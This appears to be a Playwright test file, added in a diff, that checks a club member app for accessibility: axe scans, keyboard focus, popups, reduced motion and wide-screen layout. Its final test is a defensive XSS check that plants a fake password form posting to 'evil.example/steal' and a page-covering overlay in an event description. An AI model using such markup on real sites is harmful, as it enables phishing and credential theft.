@@ -1,0 +1,431 @@
+// Every screen and popup passes axe (WCAG 2.1 A/AA); keyboard, focus, motion and wide-screen checks.
+import type { Locator, Page } from '@playwright/test';
+import { setRoadblock } from '../../server/areas/home';
+import {
+  type Club,
+  currentPage,
+  expect,
+  expectAccessible,
+  memberSessionKeys,
+  openApp,
+  test,
+} from './fixtures';
+
+const GUEST_KEYS = { 'key-usertoken': '100000000001', 'key-memberno': 'Guest', 'key-firstpage': 'home' };
+
+async function memberHome(page: Page, club: Club): Promise<void> {
+  const login = await club.signIn('1001', 'welcome1');
+  await openApp(page, club, {
+    ...memberSessionKeys(login),
+    'key-sapurl': `${club.url}/member/`,
+    'key-daysbirthday': '7',
+    'key-newmembercount': '30',
+  });
+  await expect(currentPage(page)).toHaveAttribute('data-name', 'home');
+}
+
+/** Waits until the view has finished its page transition. */
+async function settled(page: Page): Promise<void> {
+  await expect
+    .poll(() => page.evaluate(() => window.quillmereApp?.views.main.router.allowPageChange === true))
+    .toBe(true);
+  await expect(currentPage(page)).not.toHaveClass(/page-next|page-previous/);
+}
+
+async function go(page: Page, path: string, name: string): Promise<void> {
+  await page.evaluate((p) => window.quillmereApp?.views.main.router.navigate(p), path);
+  await expect(currentPage(page)).toHaveAttribute('data-name', name);
+  await settled(page);
+}
+
+/** Waits until the element has stopped moving in (axe reads colours half faded in as they are). */
+async function still(scope: Locator): Promise<void> {
+  await expect
+    .poll(() =>
+      scope.evaluate(
+        (el) => el.getAnimations({ subtree: true }).filter((a) => a.playState === 'running').length,
+      ),
+    )
+    .toBe(0);
+}
+
+/** No placeholder shimmers any more in what is given. */
+async function loaded(scope: Locator): Promise<void> {
+  await expect(scope.locator('.skeleton-box:visible')).toHaveCount(0);
+}
+
+/** The focused element, and whether a focus ring shows on it (or on the box a hidden check box draws). */
+function focusState(page: Page) {
+  return page.evaluate(() => {
+    const el = document.activeElement as HTMLElement | null;
+    if (!el || el === document.body) return { text: '', ring: false, inMenu: false, tag: 'body' };
+    const ringed = (node: Element) => {
+      const style = getComputedStyle(node);
+      return style.outlineStyle !== 'none' && Number.parseFloat(style.outlineWidth) >= 2;
+    };
+    const box = el.matches('input[type=checkbox]') ? el.closest('label') : null;
+    return {
+      tag: el.tagName.toLowerCase(),
+      text: (el.getAttribute('aria-label') || el.textContent || el.getAttribute('placeholder') || '').trim(),
+      ring: ringed(el) || (box !== null && ringed(box)),
+      inMenu: el.closest('#side-menu') !== null,
+    };
+  });
+}
+
+test.describe('axe finds no WCAG 2.1 A/AA violation', () => {
+  test('login and the password-recovery prompt', async ({ page, club }) => {
+    await openApp(page, club);
+    await expect(currentPage(page)).toHaveAttribute('data-name', 'login');
+    await expect(currentPage(page).locator('.login-terms-link')).toBeVisible();
+    await settled(page);
+    await expectAccessible(page);
+
+    await currentPage(page).locator('.login-forgot').click();
+    const prompt = page.locator('.dialog.modal-in');
+    await expect(prompt.locator('.dialog-input')).toBeFocused();
+    await still(prompt);
+    await expectAccessible(page, '.dialog.modal-in');
+  });
+
+  test('member home and the side menu', async ({ page, club }) => {
+    await memberHome(page, club);
+    await expect(currentPage(page).locator('.home-poll .poll-block').first()).toBeVisible();
+    await loaded(currentPage(page));
+    await expectAccessible(page);
+
+    await currentPage(page).locator('.panel-open').click();
+    await expect(page.locator('#side-menu .side-menu-member-name')).not.toBeEmpty();
+    await expect(page.locator('#side-menu')).toHaveClass(/panel-in/);
+    await still(page.locator('#side-menu'));
+    await expectAccessible(page, '#side-menu');
+    // The entries' chevrons are icon-font words that a screen reader must not read out.
+    await expect(page.locator('#side-menu .side-menu-entry').first()).toHaveAccessibleName('Tavrel Club');
+  });
+
+  test('the roadblock notice and the update prompt over home', async ({ page, club }) => {
+    setRoadblock(club.db, 'picture-link');
+    club.config.latestAppVersion = '9.9.9';
+    await memberHome(page, club);
+    const roadblock = page.locator('.roadblock-popup.modal-in');
+    const prompt = page.locator('.dialog.modal-in');
+    await expect(roadblock.locator('.roadblock-link img')).toBeVisible();
+    await expect(prompt.locator('.dialog-title')).toHaveText('Update Available');
+    await still(roadblock);
+    await still(prompt);
+    await expectAccessible(page, '.roadblock-popup');
+    await expectAccessible(page, '.dialog.modal-in');
+    // Escape closes the one on top only, then the other.
+    await page.keyboard.press('Escape');
+    await expect(page.locator('.roadblock-popup.modal-in, .dialog.modal-in')).toHaveCount(1);
+    await page.keyboard.press('Escape');
+    await expect(page.locator('.roadblock-popup.modal-in, .dialog.modal-in')).toHaveCount(0);
+  });
+
+  test('guest home', async ({ page, club }) => {
+    await openApp(page, club, GUEST_KEYS);
+    await expect(currentPage(page)).toHaveAttribute('data-name', 'home');
+    await expect(currentPage(page).locator('.home-poll .poll-block').first()).toBeVisible();
+    await loaded(currentPage(page));
+    await expectAccessible(page);
+  });
+
+  test('events: both tabs, details, the register and registration details popups', async ({ page, club }) => {
+    await memberHome(page, club);
+    await go(page, '/Events/', 'events');
+    await expect(currentPage(page).locator('.events-list .event-card').first()).toBeVisible();
+    await expectAccessible(page);
+
+    await go(page, '/PastEvents/', 'past-events');
+    await expect(currentPage(page).locator('.events-list .event-card').first()).toBeVisible();
+    await expectAccessible(page);
+
+    await go(page, '/Events/', 'events');
+    await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
+    await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
+    await expect(currentPage(page).locator('.event-control-register')).toBeVisible();
+    await settled(page);
+    await expectAccessible(page);
+
+    await currentPage(page).locator('.event-control-register').click();
+    const register = page.locator('.event-register-popup.modal-in');
+    await expect(register.locator('.register-date')).toBeVisible();
+    await still(register);
+    await expectAccessible(page, '.event-register-popup');
+    await expect(register.locator('input[name="attend-member"]')).toHaveAccessibleName('Members');
+    const steppers = register.locator('.stepper-input-wrap input');
+    for (const [index, name] of ['Tavrel Club Members', 'Chidren', 'Guests'].entries())
+      await expect(steppers.nth(index)).toHaveAccessibleName(name);
+    // The check boxes and steppers are reached and worked by keyboard too.
+    await register.locator('input[name="attend-spouse"]').focus();
+    await page.keyboard.press('Space');
+    await expect(register.locator('input[name="attend-spouse"]')).toBeChecked();
+    await register.getByRole('button', { name: 'Guests: one more' }).focus();
+    await page.keyboard.press('Enter');
+    await expect(steppers.nth(2)).toHaveValue('1');
+    await page.keyboard.press('Escape');
+    await expect(register).toHaveCount(0);
+
+    await go(page, '/Events/', 'events');
+    await currentPage(page).locator('.event-card[data-event-id="106"] .event-title').click();
+    await expect(currentPage(page).locator('.event-control-already-registered')).toBeVisible();
+    await settled(page);
+    await currentPage(page).locator('.event-control-already-registered').click();
+    const details = page.locator('.event-registration-popup.modal-in');
+    await expect(details.locator('.registration-payment')).toBeVisible();
+    await still(details);
+    await expectAccessible(page, '.event-registration-popup');
+  });
+
+  test('past event details and the photo browser', async ({ page, club }) => {
+    // A photo without a title still gets a name from its event.
+    club.db.prepare("UPDATE event_gallery SET title = '' WHERE pic = 'founders-band.jpg'").run();
+    await memberHome(page, club);
+    await go(page, '/PastEvents/', 'past-events');
+    await currentPage(page).locator('.event-card[data-event-id="201"] .event-title').click();
+    await expect(currentPage(page)).toHaveAttribute('data-name', 'past-event-details');
+    await expect(currentPage(page).locator('.past-gallery-thumb')).toHaveCount(4);
+    await settled(page);
+    await expectAccessible(page);
+
+    await currentPage(page).locator('.past-gallery-thumb').nth(2).click();
+    const gallery = page.locator('.photo-browser-page.page-current');
+    await expect(gallery.locator('.photo-browser-current')).toHaveText('3');
+    await settled(page);
+    await expectAccessible(page);
+
+    await gallery.locator('.navbar .back').click();
+    await expect(currentPage(page)).toHaveAttribute('data-name', 'past-event-details');
+    await go(page, '/PastEvents/', 'past-events');
+    await currentPage(page).locator('.event-card[data-event-id="204"] .event-title').click();
+    await currentPage(page).locator('.past-action-videos').click();
+    const videos = page.locator('.photo-browser-page.page-current');
+    await expect(videos.locator('video')).toHaveCount(1);
+    await settled(page);
+    await expectAccessible(page);
+  });
+
+  test('opinion poll and not found', async ({ page, club }) => {
+    await memberHome(page, club);
+    await go(page, '/opinionPoll/', 'opinion-poll');
+    await expect(currentPage(page).locator('.poll-pie-label')).toHaveText(['75%', '25%']);
+    await expectAccessible(page);
+
+    await page.evaluate(() => window.quillmereApp?.views.main.router.navigate('/no/such/screen/'));
+    await expect(currentPage(page).locator('.not-found')).toBeVisible();
+    await settled(page);
+    await expectAccessible(page);
+  });
+});
+
+test('by keyboard alone a member signs in, opens the menu, moves through it and closes it, focus always showing', async ({
+  page,
+  club,
+}) => {
+  await openApp(page, club);
+  await expect(currentPage(page).locator('.login-terms-link')).toBeVisible();
+  await settled(page);
+
+  const tabTo = async (expected: RegExp) => {
+    await page.keyboard.press('Tab');
+    const state = await focusState(page);
+    expect(state.text, `focus on ${state.tag}`).toMatch(expected);
+    expect(state.ring, `a ring on "${state.text}"`).toBe(true);
+  };
+  await tabTo(/Membership No\./);
+  await page.keyboard.type('1001');
+  await tabTo(/Password/);
+  await page.keyboard.type('welcome1');
+  await tabTo(/Show password/);
+  await tabTo(/^I accept the Terms & Conditions$/);
+  await expect(currentPage(page).locator('#chkTerms')).toBeFocused();
+  await page.keyboard.press('Space');
+  await expect(currentPage(page).locator('#chkTerms')).toBeChecked();
+  await tabTo(/I accept the Terms & Conditions/);
+  await tabTo(/^Login$/);
+  await page.keyboard.press('Enter');
+
+  await expect(currentPage(page)).toHaveAttribute('data-name', 'home');
+  await settled(page);
+  // Focus has left the login page for the new screen's heading; the login page behind is inert.
+  await expect(currentPage(page).locator('.navbar .title')).toBeFocused();
+  await expect(page.locator('.view-main > .page[data-name="login"]')).toHaveJSProperty('inert', true);
+
+  await page.keyboard.press('Shift+Tab');
+  expect(await focusState(page)).toMatchObject({ text: 'Menu', ring: true });
+  await page.keyboard.press('Enter');
+  await expect(page.locator('#side-menu')).toHaveClass(/panel-in/);
+  const first = await focusState(page);
+  expect(first).toMatchObject({ ring: true, inMenu: true });
+
+  // Through the manager's number, every entry and the three social buttons, never into the screen behind.
+  const seen = [first.text];
+  for (let step = 0; step < 14; step++) {
+    await page.keyboard.press('Tab');
+    const state = await focusState(page);
+    expect(state, `step ${step + 1}`).toMatchObject({ ring: true, inMenu: true });
+    seen.push(state.text);
+  }
+  expect(seen).toEqual(
+    expect.arrayContaining(['Tavrel Club', 'Opinion Poll', 'Logout', 'Facebook', 'LinkedIn', 'Instagram']),
+  );
+
+  await page.keyboard.press('Escape');
+  await expect(page.locator('#side-menu')).not.toHaveClass(/panel-in/);
+  expect(await focusState(page)).toMatchObject({ text: 'Menu', ring: true, inMenu: false });
+});
+
+test.describe('focus, announcements and states', () => {
+  test('a popup takes focus, leaves the screen behind inert, closes on Escape and gives focus back', async ({
+    page,
+    club,
+  }) => {
+    await memberHome(page, club);
+    await go(page, '/Events/', 'events');
+    // An event card opens from the keyboard as from a tap.
+    await currentPage(page).locator('.event-card[data-event-id="101"] .event-card-open').focus();
+    await page.keyboard.press('Enter');
+    await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
+    await expect(currentPage(page).locator('.event-control-register')).toBeVisible();
+    await settled(page);
+    await currentPage(page).locator('.event-control-register').focus();
+    await page.keyboard.press('Enter');
+
+    const popup = page.locator('.event-register-popup.modal-in');
+    await expect(popup).toHaveAttribute('role', 'dialog');
+    await expect(popup).toHaveAttribute('aria-modal', 'true');
+    await expect(popup.locator('.popup-bar-title')).toBeFocused();
+    await expect(page.locator('.view-main')).toHaveJSProperty('inert', true);
+
+    await page.keyboard.press('Escape');
+    await expect(popup).toHaveCount(0);
+    await expect(page.locator('.view-main')).toHaveJSProperty('inert', false);
+    await expect(currentPage(page).locator('.event-control-register')).toBeFocused();
+  });
+
+  test('Escape closes a dialog over the screen; a toast is read out through the live region', async ({
+    page,
+    club,
+  }) => {
+    await openApp(page, club);
+    await settled(page);
+    const forgot = currentPage(page).locator('.login-forgot');
+    await forgot.focus();
+    await page.keyboard.press('Enter');
+    const dialog = page.locator('.dialog.modal-in');
+    await expect(dialog).toHaveAttribute('role', 'dialog');
+    await expect(dialog).toHaveAccessibleName('Forgot Password?');
+    await page.keyboard.press('Escape');
+    await expect(dialog).toHaveCount(0);
+    await expect(forgot).toBeFocused();
+
+    // A prompt whose OK opens an alert: focus comes back to the link once both have gone.
+    await page.keyboard.press('Enter');
+    await page.keyboard.type('member@example.com');
+    await dialog.locator('.dialog-button', { hasText: 'OK' }).press('Enter');
+    await expect(dialog.locator('.dialog-text')).toHaveText('Thank you!');
+    await expect(dialog.locator('.dialog-button')).toBeFocused();
+    await page.keyboard.press('Enter');
+    await expect(dialog).toHaveCount(0);
+    await expect(forgot).toBeFocused();
+
+    await currentPage(page).locator('.login-submit').click();
+    await expect(page.locator('#app-announcer')).toHaveText('Please enter your Membership No.');
+    await expect(page.locator('#app-announcer')).toHaveAttribute('aria-live', 'polite');
+  });
+
+  test('a field error is tied to its field and let go once the field is right', async ({ page, club }) => {
+    await openApp(page, club);
+    await settled(page);
+    const field = currentPage(page).locator('#txtMemberCode');
+    await currentPage(page).locator('.login-submit').click();
+    await expect(field).toHaveAttribute('aria-invalid', 'true');
+    await expect(field).toHaveAccessibleDescription('Enter Membership No.');
+    await field.fill('1001');
+    await field.blur();
+    await expect(field).not.toHaveAttribute('aria-invalid');
+    await expect(field).toHaveAccessibleDescription('');
+  });
+
+  test('the active tab and events tab are marked current', async ({ page, club }) => {
+    await memberHome(page, club);
+    await expect(currentPage(page).locator('.tab-link[aria-current="page"]')).toHaveText('Dashboard');
+    await go(page, '/Events/', 'events');
+    await expect(currentPage(page).locator('.tab-link[aria-current="page"]')).toHaveText('Events');
+    await expect(currentPage(page).locator('.events-tab[aria-current]')).toHaveText('Upcoming');
+    await go(page, '/PastEvents/', 'past-events');
+    await expect(currentPage(page).locator('.events-tab[aria-current]')).toHaveText('Past');
+  });
+
+  test('with reduced motion nothing turns or slides until asked; the pause works in any case', async ({
+    page,
+    club,
+  }) => {
+    await page.emulateMedia({ reducedMotion: 'reduce' });
+    await memberHome(page, club);
+    const carousel = currentPage(page).locator('.home-visual-panel .swiper');
+    const running = () =>
+      carousel.evaluate(
+        (el) => (el as HTMLElement & { swiper: { autoplay: { running: boolean } } }).swiper.autoplay.running,
+      );
+    await expect(carousel.locator('.carousel-pause')).toHaveAccessibleName('Play slideshow');
+    expect(await running()).toBe(false);
+    expect(await page.evaluate(() => window.quillmereApp?.views.main.params.animate)).toBe(false);
+    await carousel.locator('.carousel-pause').click();
+    await expect(carousel.locator('.carousel-pause')).toHaveAccessibleName('Pause slideshow');
+    expect(await running()).toBe(true);
+    await carousel.locator('.carousel-pause').click();
+    expect(await running()).toBe(false);
+  });
+
+  test('on a wide screen the app stands in a centred phone-width column', async ({ page, club }) => {
+    await page.setViewportSize({ width: 1280, height: 800 });
+    await memberHome(page, club);
+    await expect(currentPage(page).locator('.home-banner img').first()).toBeVisible();
+    const column = (await page.locator('#app').boundingBox())!;
+    expect(column.width).toBeLessThanOrEqual(480);
+    expect(Math.abs(column.x + column.width / 2 - 640)).toBeLessThan(1);
+    const banner = (await currentPage(page).locator('.home-banner').boundingBox())!;
+    expect(banner.width).toBeLessThanOrEqual(column.width);
+    const logo = (await currentPage(page).locator('.navbar .home-logo img').boundingBox())!;
+    expect(Math.abs(logo.x + logo.width / 2 - 640)).toBeLessThan(2);
+
+    // A popup fills the column, not a tablet-sized box of its own.
+    await go(page, '/Events/', 'events');
+    await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
+    await expect(currentPage(page).locator('.event-control-register')).toBeVisible();
+    await settled(page);
+    await currentPage(page).locator('.event-control-register').click();
+    const popup = page.locator('.event-register-popup.modal-in');
+    await still(popup);
+    expect(await popup.boundingBox()).toEqual(column);
+  });
+});
+
+test('hostile markup in an event description renders as formatting, and its link leaves the app', async ({
+  page,
+  club,
+}) => {
+  club.db
+    .prepare('UPDATE events SET details = ? WHERE event_id = 101')
+    .run(
+      '<p>Black tie.</p><form action="https://evil.example/steal"><input name="p" type="password"><button>Sign in</button></form>' +
+        '<a href="https://tickets.example/gala" class="back">Tickets</a><p style="position:fixed;inset:0">Covered</p>',
+    );
+  await memberHome(page, club);
+  await go(page, '/Events/', 'events');
+  await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
+  const description = currentPage(page).locator('.event-description');
+  await expect(description).toContainText('Black tie.');
+  await expect(description.locator('form, input, button, [style]')).toHaveCount(0);
+  await settled(page);
+  await description.locator('a', { hasText: 'Tickets' }).click();
+  await expect
+    .poll(() =>
+      page.evaluate(() => window.platformCalls?.find((call) => call.service === 'systemBrowser')?.args[0]),
+    )
+    .toBe('https://tickets.example/gala');
+  await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toContain("form-action 'none'");
+});
